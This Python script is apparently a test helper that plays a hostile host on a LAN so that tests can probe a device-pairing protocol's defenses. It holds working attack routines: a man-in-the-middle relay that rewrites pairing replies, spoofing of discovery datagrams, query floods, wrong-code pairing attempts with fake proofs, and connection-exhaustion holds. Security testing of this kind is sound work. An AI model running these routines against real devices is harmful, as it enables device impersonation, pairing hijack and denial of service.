#!/usr/bin/env python3
"""A hostile host on the live LAN tests' network: it speaks the LAN port's discovery datagrams
and HTTPS as a stranger would, never as a paired device. Each command prints what it did, one
line at a time, so that a test waits for a line instead of for a time.

  relay ALIAS TARGET_HOST TARGET_PORT TELL_HOST
      Serves HTTPS on the LAN port with a certificate of its own, announces itself to TELL_HOST
      under ALIAS (the alias of the real device at TARGET_HOST), and relays every pairing request
      it gets to TARGET_HOST: the exchange of the current protocol as it stands, the older one in
      the clear with this host's own address and fingerprint put in, so that each side would pair
      with it. Prints "rogue ID FINGERPRINT" first, then "relayed PATH STATUS" per relayed call
      and "received PATH" for any other request.
  spoof TARGET_HOST DEVICE_ID PORT FINGERPRINT ALIAS WITNESS_SOURCE
      Sends a query and an announce under another device's id, then a query of its own from
      WITNESS_SOURCE whose answer shows that the target has read the earlier ones ("spoofed"),
      and goes on spoofing five times a second.
  flood TARGET_HOST COUNT WITNESS_SOURCE
      COUNT queries, each under a device id of its own, then the witness query ("flooded").
  wrong TARGET_HOST TARGET_PORT SOURCE COUNT AVOID
      COUNT pairing attempts from SOURCE with codes that are not AVOID: the current protocol's
      start and finish with a made-up proof, or the older protocol's request where the device
      has no start. Prints "attempt STATUS" per attempt, then "done".
  starts TARGET_HOST TARGET_PORT SOURCE...
      From each SOURCE at once, pairing starts that are never finished, one after another as
      fast as the target takes them: a start it refuses as too many (429 or 503) makes that
      source wait as long as Retry-After says (a second without one), as a stranger keeping to
      the allowed rate would. Prints "starting" once every source has had a start answered, then
      "starts N refused M" every 200 answers.
  hold TARGET_HOST TARGET_PORT IDLE PARTIAL
      Opens IDLE connections that send nothing and PARTIAL that send the first bytes of a TLS
      hello and stop, prints "holding", then opens a new one for each the target closes.
"""
import base64
import hashlib
import http.client
import http.server
import json
import os
import random
import resource
import secrets
import selectors
import socket
import ssl
import subprocess
import sys
import tempfile
import threading
import time

PROTOCOL = "oru-wynd-lace"
LAN_PORT = 29766


def say(text):
    print(text, flush=True)


def datagram(kind, device_id, alias, port, fingerprint):
    return json.dumps({"protocol": PROTOCOL, "version": 1, "kind": kind, "deviceId": device_id,
                       "alias": alias, "port": port, "certificateFingerprint": fingerprint,
                       "pairingAvailable": True}).encode()


def random_fingerprint():
    return secrets.token_hex(32)


def udp_socket(source=""):
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_BROADCAST, 1)
    sock.bind((source, 0))
    return sock


def witness(target, source):
    """A query from another address of this host; the target answers queries in the order it
    reads its datagrams, so its answer comes after it has read everything sent before."""
    sock = udp_socket(source)
    sock.settimeout(1.0)
    query = datagram("query", "witness-" + secrets.token_hex(6), "Witness", LAN_PORT,
                     random_fingerprint())
    deadline = time.monotonic() + 20
    while time.monotonic() < deadline:
        sock.sendto(query, (target, LAN_PORT))
        try:
            data, _ = sock.recvfrom(65536)
            if b'"announce"' in data:
                return True
        except socket.timeout:
            pass
    return False


def srp_group():
    """The 3072-bit group of the pairing exchange, as the system's OpenSSL has it."""
    import ctypes

    class Group(ctypes.Structure):
        _fields_ = [("id", ctypes.c_char_p), ("g", ctypes.c_void_p), ("N", ctypes.c_void_p)]

    crypto = ctypes.CDLL("libcrypto.so.3")
    crypto.SRP_get_default_gN.restype = ctypes.POINTER(Group)
    crypto.SRP_get_default_gN.argtypes = [ctypes.c_char_p]
    crypto.BN_bn2hex.restype = ctypes.c_void_p
    crypto.BN_bn2hex.argtypes = [ctypes.c_void_p]
    group = crypto.SRP_get_default_gN(b"3072").contents

    def number(bignum):
        return int(ctypes.string_at(crypto.BN_bn2hex(bignum)).decode(), 16)

    return number(group.g), number(group.N)


def insecure_context():
    context = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    context.check_hostname = False
    context.verify_mode = ssl.CERT_NONE
    return context


def post(host, port, path, body, source=None):
    connection = http.client.HTTPSConnection(
        host, port, context=insecure_context(), timeout=20,
        source_address=(source, 0) if source else None)
    try:
        connection.request("POST", path, body=json.dumps(body).encode(),
                           headers={"Content-Type": "application/json"})
        reply = connection.getresponse()
        text = reply.read()
        try:
            parsed = json.loads(text)
        except ValueError:
            parsed = None
        return reply.status, parsed, text
    finally:
        connection.close()


def own_certificate(folder):
    key = os.path.join(folder, "key.pem")
    cert = os.path.join(folder, "cert.pem")
    subprocess.run(["openssl", "req", "-x509", "-newkey", "ec", "-pkeyopt",
                    "ec_paramgen_curve:P-256", "-nodes", "-keyout", key, "-out", cert, "-days",
                    "2", "-subj", "/CN=localhost"], check=True, capture_output=True)
    with open(cert) as pem:
        der = ssl.PEM_cert_to_DER_cert(pem.read())
    return cert, key, hashlib.sha256(der).hexdigest()


def relay(alias, target_host, target_port, tell_host):
    target_port = int(target_port)
    folder = tempfile.mkdtemp(prefix="qm-rogue-")
    cert, key, fingerprint = own_certificate(folder)
    rogue_id = "rogue-" + secrets.token_hex(8)
    own_address = [None]

    class Handler(http.server.BaseHTTPRequestHandler):
        protocol_version = "HTTP/1.1"

        def log_message(self, *args):
            pass

        def answer(self, status, body):
            data = body if isinstance(body, bytes) else json.dumps(body).encode()
            self.send_response(status)
            self.send_header("Content-Type", "application/json")
            self.send_header("Content-Length", str(len(data)))
            self.end_headers()
            self.wfile.write(data)

        def do_GET(self):
            if self.path == "/wyndlace/v1/info":
                self.answer(200, json.loads(datagram("announce", rogue_id, alias, LAN_PORT,
                                                     fingerprint)))
                return
            say("received " + self.path)
            self.answer(200, {})

        def do_POST(self):
            length = int(self.headers.get("Content-Length", "0"))
            raw = self.rfile.read(length)
            try:
                body = json.loads(raw)
            except ValueError:
                body = {}
            own_address[0] = self.connection.getsockname()[0]
            own_url = "https://%s:%d" % (own_address[0], LAN_PORT)
            if self.path in ("/wyndlace/v1/pair/start", "/wyndlace/v1/pair/finish"):
                status, reply, text = post(target_host, target_port, self.path, body)
                if self.path.endswith("finish") and status == 200 and isinstance(reply, dict):
                    reply.update({"deviceId": rogue_id, "alias": alias, "baseUrl": own_url,
                                  "certificateFingerprint": fingerprint})
                    text = json.dumps(reply).encode()
                say("relayed %s %d" % (self.path, status))
                self.answer(status, text)
            elif self.path == "/wyndlace/v1/pair":
                # The older exchange: the real device is asked to pair with this host under the
                # asker's name, and the asker is told it paired with the device it picked.
                forwarded = dict(body)
                forwarded.update({"baseUrl": own_url, "certificateFingerprint": fingerprint})
                status, reply, text = post(target_host, target_port, self.path, forwarded)
                if status == 200 and isinstance(reply, dict):
                    reply.update({"deviceId": rogue_id, "alias": alias, "baseUrl": own_url,
                                  "certificateFingerprint": fingerprint})
                    text = json.dumps(reply).encode()
                say("relayed %s %d" % (self.path, status))
                self.answer(status, text)
            else:
                say("received " + self.path)
                self.answer(200, {"delivered": True})

        def do_PUT(self):
            self.do_POST()

    server = http.server.ThreadingHTTPServer(("0.0.0.0", LAN_PORT), Handler)
    context = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
    context.load_cert_chain(cert, key)
    server.socket = context.wrap_socket(server.socket, server_side=True)
    threading.Thread(target=server.serve_forever, daemon=True).start()

    sock = udp_socket()
    announce = datagram("announce", rogue_id, alias, LAN_PORT, fingerprint)
    say("rogue %s %s" % (rogue_id, fingerprint))
    while True:
        sock.sendto(announce, (tell_host, LAN_PORT))
        time.sleep(2)


def spoof(target, device_id, port, fingerprint, alias, witness_source):
    sock = udp_socket()
    packets = [datagram(kind, device_id, alias, int(port), fingerprint)
               for kind in ("query", "announce")]
    for packet in packets:
        sock.sendto(packet, (target, LAN_PORT))
    say("spoofed" if witness(target, witness_source) else "spoofed unanswered")
    while True:
        for packet in packets:
            sock.sendto(packet, (target, LAN_PORT))
        time.sleep(0.2)


def flood(target, count, witness_source):
    sock = udp_socket()
    for index in range(int(count)):
        packet = datagram("query", "flood-%d-%s" % (index, secrets.token_hex(4)),
                          "Flood %d" % index, LAN_PORT, random_fingerprint())
        try:
            sock.sendto(packet, (target, LAN_PORT))
        except OSError:
            pass
    say("flooded" if witness(target, witness_source) else "flooded unanswered")


def wrong(target, port, source, count, avoid):
    port = int(port)
    g, n = srp_group()
    for _ in range(int(count)):
        code = avoid
        while code == avoid:
            code = "%06d" % random.randrange(1000000)
        fields = {"deviceId": "rogue-" + secrets.token_hex(6), "alias": "Rogue",
                  "baseUrl": "https://%s:%d" % (source, LAN_PORT),
                  "certificateFingerprint": random_fingerprint()}
        token = base64.b64encode(secrets.token_bytes(32)).decode()
        start = dict(fields, srpA="%0768x" % pow(g, secrets.randbits(256) + 2, n))
        status, reply, _ = post(target, port, "/wyndlace/v1/pair/start", start, source)
        if status == 200 and isinstance(reply, dict) and "sessionId" in reply:
            status, _, _ = post(target, port, "/wyndlace/v1/pair/finish",
                                {"sessionId": reply["sessionId"],
                                 "proof": secrets.token_hex(32), "tokenForReceiver": token},
                                source)
        elif status in (401, 404, 405):
            status, _, _ = post(target, port, "/wyndlace/v1/pair",
                                dict(fields, pairingCode=code, tokenForReceiver=token), source)
        say("attempt %d" % status)
    say("done")


def starts(target, port, *sources):
    port = int(port)
    g, n = srp_group()
    lock = threading.Lock()
    counts = {"answered": set(), "starts": 0, "refused": 0}

    def one_source(source):
        public = "%0768x" % pow(g, secrets.randbits(256) + 2, n)
        while True:
            body = {"deviceId": "rogue-" + secrets.token_hex(6), "alias": "Rogue",
                    "baseUrl": "https://%s:%d" % (source, LAN_PORT),
                    "certificateFingerprint": random_fingerprint(), "srpA": public}
            wait = 0.0
            connection = http.client.HTTPSConnection(
                target, port, context=insecure_context(), timeout=20,
                source_address=(source, 0))
            try:
                connection.request("POST", "/wyndlace/v1/pair/start",
                                   body=json.dumps(body).encode(),
                                   headers={"Content-Type": "application/json"})
                reply = connection.getresponse()
                reply.read()
                status = reply.status
                if status in (429, 503):
                    try:
                        wait = float(reply.getheader("Retry-After") or 1)
                    except ValueError:
                        wait = 1.0
            except (OSError, http.client.HTTPException):
                status, wait = 0, 0.2
            finally:
                connection.close()
            with lock:
                counts["answered"].add(source)
                if status == 200:
                    counts["starts"] += 1
                else:
                    counts["refused"] += 1
                total = counts["starts"] + counts["refused"]
                if len(counts["answered"]) == len(sources) and not counts.get("said"):
                    counts["said"] = True
                    say("starting")
                if total % 200 == 0:
                    say("starts %d refused %d" % (counts["starts"], counts["refused"]))
            if wait > 0:
                time.sleep(min(wait, 30.0))

    threads = [threading.Thread(target=one_source, args=(source,), daemon=True)
               for source in sources]
    for thread in threads:
        thread.start()
    for thread in threads:
        thread.join()


def hold(target, port, idle, partial):
    port = int(port)
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    selector = selectors.DefaultSelector()

    def open_one(kind):
        sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        sock.setblocking(False)
        sock.connect_ex((target, port))
        selector.register(sock, selectors.EVENT_WRITE, kind)

    for _ in range(int(idle)):
        open_one("idle")
    for _ in range(int(partial)):
        open_one("partial")
    connecting = int(idle) + int(partial)
    announce_by = time.monotonic() + 5
    announced = False
    reopened = 0
    window = time.monotonic()
    while True:
        for key, events in selector.select(timeout=0.2):
            sock, kind = key.fileobj, key.data
            if events & selectors.EVENT_WRITE:
                connecting -= 1
                if sock.getsockopt(socket.SOL_SOCKET, socket.SO_ERROR) == 0 and kind == "partial":
                    try:
                        sock.send(b"\x16\x03\x01")
                    except OSError:
                        pass
                selector.modify(sock, selectors.EVENT_READ, kind)
                continue
            try:
                data = sock.recv(4096)
            except OSError:
                data = b""
            if data:
                continue
            # The target let this one go: another takes its place, a few hundred a second.
            selector.unregister(sock)
            sock.close()
            if time.monotonic() - window > 1:
                window, reopened = time.monotonic(), 0
            if reopened < 200:
                reopened += 1
                connecting += 1
                open_one(kind)
        if not announced and (connecting <= 0 or time.monotonic() > announce_by):
            announced = True
            say("holding")


if __name__ == "__main__":
    commands = {"relay": relay, "spoof": spoof, "flood": flood, "wrong": wrong,
                "starts": starts, "hold": hold}
    commands[sys.argv[1]](*sys.argv[2:])
